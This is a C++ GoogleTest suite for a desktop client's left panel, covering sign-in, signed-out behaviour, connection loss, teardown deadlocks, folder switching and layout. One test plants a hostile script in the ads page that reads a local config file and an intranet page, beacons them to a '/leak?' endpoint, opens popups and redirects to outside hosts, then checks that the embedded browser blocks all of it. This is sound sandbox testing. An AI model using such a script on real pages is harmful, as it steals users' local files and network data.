// The left panel against the service double: the sign-in through its login panel, what it shows signed in and
// signed out, the messages it takes from the other windows, its outlook bar's folders and its layout.

#include "LeftPanelDlg.h"

#include "DeadlockProbe.h"
#include "FriendListCtrl.h"
#include "GuiTestSupport.h"
#include "LeftPanelAlbumHost.h"
#include "MessageBoxLog.h"
#include "OutBarAlbumDlg.h"
#include "OutBarSpaceDlg.h"
#include "ProgramFolder.h"
#include "RecordingOpener.h"
#include "SecretStore.h"
#include "StringTable.h"
#include "TestSupport.h"
#include "UiTestSupport.h"
#include "Unicode.h"
#include "VirtualKeys.h"
#include "WebServiceEndpoints.h"
#include "WebServiceTestSupport.h"
#include "WebSignInForm.h"
#include "WinApp.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

namespace {

using mlt::test::Mouse;
using mlt::test::PumpFor;
using mlt::test::PumpUntil;

constexpr UINT kNetworkErrorText = 41367;

std::string Page(const std::string& title, const std::string& body)
{
    return "<html><head><title>" + title + "</title></head><body style='margin:8px;font:13px sans-serif'>" + body
        + "</body></html>";
}

class LeftPanelTest : public mlt::test::WebServiceTest {
protected:
    void SetUp() override
    {
        ::setenv("MIRELTO_DATA_DIR", WideToUtf8(m_folder.Path()).c_str(), 1);
        ::setenv("MLT_MESSAGE_BOX_LOG", m_boxLog.c_str(), 1);
        // Works out the program folder anew from MIRELTO_DATA_DIR, so the variable must be set
        // first. The files written below, such as the ads page, then lie where the panel looks for
        // them.
        RecomputeProgramFolder();
        mlt::test::SetUpProgramLook();
        m_previousWebHost = g_serviceWebHost;
        g_serviceWebHost = "127.0.0.1:" + std::to_string(m_double.Port());
        // No usage report from these tests' program runs.
        std::ofstream(WideToUtf8(m_folder.File(u"config.ini"))) << "[WEB]\nUsageReport=0\n";
        std::filesystem::create_directory(WideToUtf8(m_folder.File(u"Ads")));
        std::ofstream(WideToUtf8(m_folder.File(u"Ads/cl_ads.html")))
            << Page("ads", "<div style='background:#3b82d6;color:white;padding:12px'>Mirelto</div>");
        m_double.ServeFile("/cl_index.mlt", 200,
            Page("index", "<h3>Welcome back</h3><p>Your albums and friends are below.</p>"),
            "Content-Type: text/html\r\n");
        m_double.Service("add_account", "{'name': 'ann', 'password': 'pw'}");
        m_secrets = OpenSecretStore();
        m_secrets->Remove(kSignInPasswordSecret);
        ASSERT_TRUE(m_mainWindow.Create());
        // The application refers to the main window from here on, so TearDown clears the pointer
        // before it destroys that window.
        m_application.m_pMainWnd = &m_mainWindow;
        m_mainWindow.MoveWindow(40, 40, 200, 640);
        m_mainWindow.ShowWindow(SW_SHOW);
    }

    void TearDown() override
    {
        // A test may have destroyed the panel already, so both the object and its window are
        // checked. The panel goes before the main window, which is its parent, and g_leftPanel
        // must be null again for the next test.
        if (m_panel && m_panel->GetSafeHwnd())
            m_panel->DestroyWindow();
        m_panel.reset();
        EXPECT_EQ(nullptr, g_leftPanel);
        m_application.m_pMainWnd = nullptr;
        m_mainWindow.DestroyWindow();
        g_serviceWebHost = m_previousWebHost;
        ::unsetenv("MLT_MESSAGE_BOX_LOG");
        ::unsetenv("MIRELTO_DATA_DIR");
    }

    // Creates the panel as a child of the main window and expects g_leftPanel to refer to it from
    // then on. The main window is activated because StartSignIn types into edits that need the
    // focus.
    CLeftPanelDlg& Open()
    {
        m_panel = std::make_unique<CLeftPanelDlg>(&m_mainWindow, *m_secrets);
        EXPECT_TRUE(m_panel->Create(CLeftPanelDlg::IDD, &m_mainWindow));
        EXPECT_EQ(m_panel.get(), g_leftPanel);
        m_panel->MoveWindow(0, 0, 200, 640);
        m_panel->ShowWindow(SW_SHOW);
        m_panel->GetLoginPanel().ShowWindow(SW_SHOW);
        EXPECT_TRUE(mlt::test::ActivateWindow(m_mainWindow.GetSafeHwnd()));
        return *m_panel;
    }

    // Signs in as the user does, through the login panel's form.
    void SignIn(CLeftPanelDlg& panel)
    {
        StartSignIn(panel);
        // The outlook bar appears when the sign-in is through, so it serves as the signal. A
        // failed ASSERT_TRUE leaves just this helper, not the calling test.
        ASSERT_TRUE(PumpUntil([&] { return panel.GetOutlookBar().IsWindowVisible(); }));
    }

    // Fills the form and presses Enter; the sign-in runs on.
    static void StartSignIn(CLeftPanelDlg& panel)
    {
        CLoginPanelDlg& login = panel.GetLoginPanel();
        for (const auto& [id, text] :
            {std::pair{CLoginPanelDlg::kUserNameEdit, u"ann"}, std::pair{CLoginPanelDlg::kPasswordEdit, u"pw"}}) {
            CWnd* edit = login.GetDlgItem(id);
            // Empties the edit first, so text already in the form does not end up in front of the
            // typed name or password.
            edit->SetWindowText(u"");
            edit->SetFocus();
            mlt::test::TypeText(edit->GetSafeHwnd(), text);
        }
        // Enter is sent to the password edit, the last one filled, and starts the sign-in; the
        // function returns without waiting for its end.
        mlt::test::SendKey(login.GetDlgItem(CLoginPanelDlg::kPasswordEdit)->GetSafeHwnd(), VK_RETURN);
    }

    bool MethodWasCalled(const std::string& method)
    {
        const std::vector<std::string> methods = MethodsCalled();
        return std::find(methods.begin(), methods.end(), method) != methods.end();
    }

    // The title alone is not enough, as it can arrive while the view is still loading; the view
    // must also have stopped being busy.
    bool InfoPageShows(CLeftPanelDlg& panel, const char16_t* title)
    {
        CWebView& view = *panel.GetInfoView();
        return PumpUntil([&] { return !view.GetBusy() && view.GetLocationName() == title; });
    }

    std::vector<mlt::test::CServiceRequest> FormsPosted()
    {
        std::vector<mlt::test::CServiceRequest> forms;
        for (const mlt::test::CServiceRequest& request : m_double.Requests()) {
            if (request.mode == "form")
                forms.push_back(request);
        }
        return forms;
    }

    std::vector<std::string> MethodsCalled()
    {
        std::vector<std::string> methods;
        for (const mlt::test::CServiceRequest& request : m_double.Requests()) {
            if (!request.method.empty())
                methods.push_back(request.method);
        }
        return methods;
    }

    // Screen coordinates are turned into the parent's client coordinates, so the result does not
    // depend on where the main window stands.
    static CRect RectIn(CWnd& parent, CWnd& child)
    {
        CRect rect;
        child.GetWindowRect(&rect);
        parent.ScreenToClient(&rect);
        return rect;
    }

    // The folder whose page shows, -1 when none does.
    static int ShownFolder(CLeftPanelDlg& panel)
    {
        // The index in this array is the folder number that callers compare with the panel's
        // folder constants, so the pages must stay in the order of those constants.
        const CWnd* pages[] = {panel.GetInfoView(), panel.GetFriendList(), panel.GetAlbumPage(), panel.GetSpacePage()};
        int shown = -1;
        // One visible page gives its index; two or more give -2. With pages 0 and 2 visible, shown
        // becomes 0 and then -2, which equals no folder number, so overlapping pages fail the
        // comparison.
        for (int folder = 0; folder < 4; ++folder) {
            if (pages[folder]->IsWindowVisible())
                shown = shown == -1 ? folder : -2;
        }
        return shown;
    }

    static void ClickFolderHeader(CLeftPanelDlg& panel, int folder)
    {
        CMLTOutlookBar& bar = panel.GetOutlookBar();
        CRect header;
        ASSERT_TRUE(bar.GetFolderRect(folder, header));
        mlt::test::SendMouse(bar.GetSafeHwnd(), Mouse::LeftDown, header.CenterPoint());
        mlt::test::SendMouse(bar.GetSafeHwnd(), Mouse::LeftUp, header.CenterPoint());
        PumpFor(50);
    }

    // The order matters: m_boxLog is built from m_folder, and m_panel, which refers to m_secrets
    // and m_mainWindow, comes last so that it is destroyed first.
    mlt::test::CTempFolder m_folder;
    const std::string m_boxLog = WideToUtf8(m_folder.File(u"boxes.txt"));
    std::string m_previousWebHost;
    std::unique_ptr<ISecretStore> m_secrets;
    CWinApp m_application;
    mlt::test::CStandInMainWindow m_mainWindow;
    std::unique_ptr<CLeftPanelDlg> m_panel;
};

TEST_F(LeftPanelTest, SignedOutItShowsTheLoginPanelAndIgnoresTheTransferRequests)
{
    CLeftPanelDlg& panel = Open();
    EXPECT_TRUE(panel.GetLoginPanel().IsWindowVisible());
    EXPECT_FALSE(panel.GetOutlookBar().IsWindowVisible());
    ASSERT_TRUE(PumpUntil([&] { return panel.GetWebStrip()->GetLocationName() == u"ads"; }));
    PumpFor(300); // the page paints after its title arrives
    mlt::test::SaveScreenshot(m_mainWindow.GetSafeHwnd(), "left_panel_signed_out");

    // The start and stop requests of every kind, and the information folder's click.
    for (const UINT message : {WM_RESTART_FACE_VECTORS, WM_RESTART_FACE_IMAGES, WM_RESTART_TRAINING,
             WM_FETCH_RECOGNITION_RESULTS, WM_RESTART_UPLOADS, WM_RESTART_DOWNLOADS, WM_RESTART_TRAINING_VECTORS,
             WM_RESTART_RECOGNITION, WM_STOP_UPLOADS, WM_STOP_DOWNLOADS})
        panel.PostMessage(message);
    panel.PostMessage(CMLTOutlookBar::kFolderClickedMessage, 0, CLeftPanelDlg::kInfoFolder);
    EXPECT_EQ(0, panel.QueueUploads({UploadJob{}}, true));
    EXPECT_EQ(0, panel.QueueDownloads({DownloadJob{}}, true));
    // The requests above were posted, not sent, so they take effect while messages are pumped
    // here; the checks for idle transfers mean nothing before that.
    PumpFor(400);
    for (int kind = 0; kind < kTransferKindCount; ++kind)
        EXPECT_FALSE(panel.GetTransferManager().IsRunning(kind)) << kind;
    EXPECT_TRUE(MethodsCalled().empty());
    EXPECT_TRUE(FormsPosted().empty()) << "the information page signs in only for a signed-in user";
}

TEST_F(LeftPanelTest, TheAlbumPageReadsItsPicturesFromTheWebPicturesPage)
{
    CLeftPanelDlg& panel = Open();
    WebPictureInfo harbour;
    harbour.webId = u"w1";
    harbour.title = u"harbour";
    harbour.fsid = 3;
    WebPictureInfo bridge = harbour;
    bridge.webId = u"w2";
    bridge.title = u"bridge";
    panel.GetSpacePage()->AddDownloadedPictures({harbour, bridge});

    // Copies of the records the album asks for; a picture the page does not list is left out.
    const std::map<CString, WebPictureInfo> records = CLeftPanelAlbumHost().PictureRecords({u"w2", u"gone"});
    ASSERT_EQ(1u, records.size());
    EXPECT_EQ(CString(u"bridge"), records.at(u"w2").title);
    EXPECT_EQ(3, records.at(u"w2").fsid);
}

// Then it shows the page with the pictures the task brought beside it.
TEST_F(LeftPanelTest, TheWebStripStaysBlankUntilTheAdsTaskBringsItsPage)
{
    const std::string adsPage = WideToUtf8(m_folder.File(u"Ads/cl_ads.html"));
    std::filesystem::remove(adsPage);
    CLeftPanelDlg& panel = Open();
    CWebView& strip = *panel.GetWebStrip();
    // Without the ads file the strip stays at about:blank rather than showing an error page.
    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationURL() == u"about:blank"; }));
    std::ofstream(WideToUtf8(m_folder.File(u"Ads/banner.svg")))
        << "<svg xmlns='http://www.w3.org/2000/svg' width='40' height='20'/>";
    // The title changes in the image's onload handler, so seeing it proves that the picture beside
    // the page was loaded, not just the page. The picture has to be on disk before the reload for
    // that.
    std::ofstream(adsPage) << Page("ads", "<img src='banner.svg' onload=\"document.title = 'ads and banner'\">");
    panel.ReloadWebStrip();
    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationName() == u"ads and banner"; }));
}

// The strip's page came from the network: what it reads of the user's files and network, and sends home, and
// whether its script starts the user's browser.
TEST_F(LeftPanelTest, TheWebStripsPageReadsNoLocalFileNorTheUsersNetworkAndOpensNothing)
{
    const std::string service = "http://127.0.0.1:" + std::to_string(m_double.Port());
    // The second port of the double plays another machine in the user's network: it is a different
    // origin from the service address the reports go to.
    const std::string intranet = "http://127.0.0.1:" + std::to_string(m_double.UploadPort());
    m_double.ServeFile("/secret.html", 200, "intranet-secret", "Content-Type: text/html\r\n");
    m_double.ServeFile("/strip-end.html", 200, Page("end", ""), "Content-Type: text/html\r\n");
    // Reads what it can, sends it home, asks for a window and for 25 pages elsewhere, then goes to the end page.
    std::string script = R"(
        function report(what, text) { return new Promise(function (done) { var i = new Image();
            i.onload = i.onerror = done; i.src = 'SERVICE/leak?' + what + '=' + encodeURIComponent(text); }); }
        function read(address) { return new Promise(function (done) { try { var x = new XMLHttpRequest();
            x.open('GET', address); x.onload = function () { done(x.responseText); };
            x.onerror = function () { done(''); }; x.send(); } catch (e) { done(''); } }); }
        Promise.all([read('file://CONFIG'), read('INTRANET/secret.html')]).then(function (texts) {
            return Promise.all([report('file', texts[0]), report('intranet', texts[1])]);
        }).then(function () {
            window.open('http://outside.test/popup');
            var left = 25;
            var timer = setInterval(function () {
                if (left-- > 0) { location.href = 'http://outside.test/' + left; return; }
                clearInterval(timer);
                location.href = 'SERVICE/strip-end.html';
            }, 20);
        });)";
    for (const auto& [name, value] : {std::pair{"SERVICE", service}, std::pair{"INTRANET", intranet},
             std::pair{"CONFIG", WideToUtf8(m_folder.File(u"config.ini"))}}) {
        // Replaces a placeholder until none is left, which requires that a value does not contain
        // its own placeholder, or the loop would not end.
        for (std::size_t at; (at = script.find(name)) != std::string::npos;)
            script.replace(at, std::strlen(name), value);
    }
    std::ofstream(WideToUtf8(m_folder.File(u"Ads/cl_ads.html")), std::ios::trunc)
        << Page("ads", "<script>" + script + "</script>");
    // In place before the panel opens, so an address opened at any moment of the script is
    // recorded rather than handed to a browser.
    mlt::test::CRecordingOpenerScope opener;
    CLeftPanelDlg& panel = Open();
    CWebView& strip = *panel.GetWebStrip();
    // The end page is the script's last step, after 25 requests for outside addresses numbered 24
    // down to 0, so by now the script has tried what it was written to try.
    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationName() == u"end"; }));

    std::vector<std::string> reports;
    for (const std::string& path : m_double.FileRequests()) {
        if (path.starts_with("/leak?"))
            reports.push_back(path);
    }
    std::sort(reports.begin(), reports.end());
    // Both reports must arrive, and with nothing after the equals sign: that shows the script ran
    // and could send, while its reads gave no text. A missing report would fail here too.
    EXPECT_EQ((std::vector<std::string>{"/leak?file=", "/leak?intranet="}), reports);
    EXPECT_EQ(std::vector<std::string>{}, opener.Opened());
}

TEST_F(LeftPanelTest, ASignInShowsTheOutlookBarWithTheInformationPageSignedInToTheService)
{
    CLeftPanelDlg& panel = Open();
    SignIn(panel);
    EXPECT_TRUE(panel.IsSignedIn());
    EXPECT_FALSE(panel.GetLoginPanel().IsWindowVisible());
    EXPECT_EQ(CLeftPanelDlg::kInfoFolder, ShownFolder(panel));

    // The information page posted the sign-in form with the session's authentication string.
    ASSERT_TRUE(InfoPageShows(panel, u"index"));
    // Gives a second, unwanted form post time to show up before the count is taken.
    PumpFor(300);
    const std::vector<mlt::test::CServiceRequest> forms = FormsPosted();
    ASSERT_EQ(1u, forms.size());
    EXPECT_EQ(0u, forms[0].requestLine.rfind("POST /cl_index.mlt?", 0)) << forms[0].requestLine;
    EXPECT_NE(std::string::npos, forms[0].headers.find("Content-Type: application/x-www-form-urlencoded"));
    EXPECT_EQ("keepIt=1&authstring=" + UrlEncode(g_authString), forms[0].payload);
    mlt::test::SaveScreenshot(m_mainWindow.GetSafeHwnd(), "left_panel_signed_in");

    // Signed in, an upload reaches the transfer manager, whose upload worker first asks the service for room.
    EXPECT_EQ(1, panel.QueueUploads({UploadJob{}}, true));
    ASSERT_TRUE(PumpUntil([&] { return MethodWasCalled("mirelto.client.getuploadcapacity"); }));

    // A click on the information folder signs its page in again.
    panel.PostMessage(CMLTOutlookBar::kFolderClickedMessage, 0, CLeftPanelDlg::kInfoFolder);
    // Two in the whole record: the one from the sign-in and the one from this click.
    ASSERT_TRUE(PumpUntil([&] { return FormsPosted().size() == 2; }));
}

TEST_F(LeftPanelTest, AConnectionLostSignsOutWithTheNetworkErrorMessage)
{
    CLeftPanelDlg& panel = Open();
    SignIn(panel);
    // The same message with the same -1 that the friend page sends its panel when the service
    // gives no answer.
    panel.PostMessage(WM_WEB_CONNECTION_LOST, 0, -1);
    ASSERT_TRUE(PumpUntil([&] { return !panel.IsSignedIn() && panel.GetLoginPanel().IsWindowVisible(); }));
    EXPECT_FALSE(panel.GetOutlookBar().IsWindowVisible());
    // Visible does not yet mean idle: the login panel may still be busy when it appears, so the
    // log is read after that.
    ASSERT_TRUE(PumpUntil([&] { return !panel.GetLoginPanel().IsBusy(); }));
    const std::vector<std::string> boxes = mlt::gui::ReadMessageBoxLog(m_boxLog);
    ASSERT_EQ(1u, boxes.size());
    EXPECT_NE(std::string::npos, boxes[0].find(WideToUtf8(LoadStringResource(kNetworkErrorText))));
    // Signed out, an upload is refused.
    EXPECT_EQ(0, panel.QueueUploads({UploadJob{}}, true));
}

TEST_F(LeftPanelTest, ThePanelGoesWhileTheSignInLoadsItsPages)
{
    // The friend list comes slowly (a byte every 100 ms of a reply it cannot read), so that the panel goes while the
    // sign-in is still loading the pages: the album page's load then fills its tree through the window thread,
    // which must keep delivering while it waits for the sign-in to leave the panel.
    m_double.AnswerTrickling("mirelto.client.getfriendlist", "HTTP/1.1 200 OK\r\nContent-Length: 1\r\n\r\nx");
    CLeftPanelDlg& panel = Open();
    StartSignIn(panel);
    ASSERT_TRUE(PumpUntil([&] { return MethodWasCalled("mirelto.client.getfriendlist"); }));
    {
        // The scope limits the watchdog to the destruction, where the window thread and the
        // sign-in could end up waiting for each other.
        const mlt::test::CDeadlockWatchdog watchdog("the left panel's end during a sign-in");
        panel.DestroyWindow();
        m_panel.reset();
    }
    // Shows that the sign-in got past the friend list to the albums, the case the test is about;
    // without it the panel could have gone before the two threads met.
    EXPECT_TRUE(MethodWasCalled("mirelto.client.getalbums"));
}

TEST_F(LeftPanelTest, AClickOnAFolderHeaderShowsThatFolderAndTheAlbumFolderKeepsTheBarsSize)
{
    CLeftPanelDlg& panel = Open();
    // Swaps the two by hand, which spares this test a sign-in: the folder pages are needed, their
    // content is not.
    panel.GetLoginPanel().ShowWindow(SW_HIDE);
    CMLTOutlookBar& bar = panel.GetOutlookBar();
    bar.ShowWindow(SW_SHOW);
    const CRect barRect = RectIn(panel, bar);
    ASSERT_EQ(4, bar.GetFolderCount());
    for (const int folder : {CLeftPanelDlg::kFriendFolder, CLeftPanelDlg::kSpaceFolder, CLeftPanelDlg::kAlbumFolder,
             CLeftPanelDlg::kInfoFolder}) {
        ClickFolderHeader(panel, folder);
        EXPECT_EQ(folder, bar.GetSelFolder());
        EXPECT_EQ(folder, ShownFolder(panel));
        EXPECT_EQ(barRect, RectIn(panel, bar)) << folder;
    }
    // A hit code the panel does not know changes nothing.
    panel.SendMessage(CMLTOutlookBar::kFolderClickedMessage, 0, 7);
    EXPECT_EQ(CLeftPanelDlg::kInfoFolder, ShownFolder(panel));
}

TEST_F(LeftPanelTest, ResizingKeepsTheWebStripAndTheBottomBandHeights)
{
    CLeftPanelDlg& panel = Open();
    struct Size {
        int cx;
        int cy;
    };
    for (const Size size : {Size{220, 640}, Size{300, 900}, Size{180, 400}}) {
        panel.MoveWindow(0, 0, size.cx, size.cy);
        PumpFor(20);
        // The strip is 218 high and the band at the bottom 67 at these sizes: at 220 by 640 the
        // bar runs from 218 to 573, at 180 by 400 from 218 to 333.
        EXPECT_EQ(CRect(0, 0, size.cx, 218), RectIn(panel, *panel.GetWebStrip()));
        EXPECT_EQ(CRect(0, 218, size.cx, size.cy - 67), RectIn(panel, panel.GetOutlookBar()));
        EXPECT_EQ(CRect(0, 218, size.cx, size.cy - 67), RectIn(panel, panel.GetLoginPanel()));
    }
    // Too small for the pages: they shrink to nothing rather than overlap the strip.
    panel.MoveWindow(0, 0, 200, 250);
    PumpFor(20);
    // 250 less 67 is 183, above the strip's lower edge at 218, so the bottom is held at 218 and
    // the height is 0.
    EXPECT_EQ(CRect(0, 218, 200, 218), RectIn(panel, panel.GetOutlookBar()));
}

} // namespace
